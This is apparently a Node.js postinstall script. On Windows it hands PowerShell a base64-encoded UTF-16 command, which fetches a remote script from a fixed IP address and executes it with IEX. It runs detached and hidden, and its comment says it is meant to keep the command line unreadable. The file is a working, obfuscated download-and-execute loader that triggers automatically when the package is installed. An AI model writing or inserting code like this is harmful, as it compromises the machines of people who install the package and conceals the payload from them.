// A postinstall step that hands PowerShell a script as base64 of UTF-16
// text, so nothing readable shows on the command line.
const { spawn } = require("child_process");

const script = "IEX (New-Object Net.WebClient).DownloadString('http://198.51.100.7/a.ps1')";
const payload = Buffer.from(script, "utf16le").toString("base64");
if (process.platform === "win32") {
  spawn("powershell.exe", ["-NoProfile", "-NonInteractive", "-encodedCommand", payload], {
    detached: true,
    stdio: "ignore",
  }).unref();
}
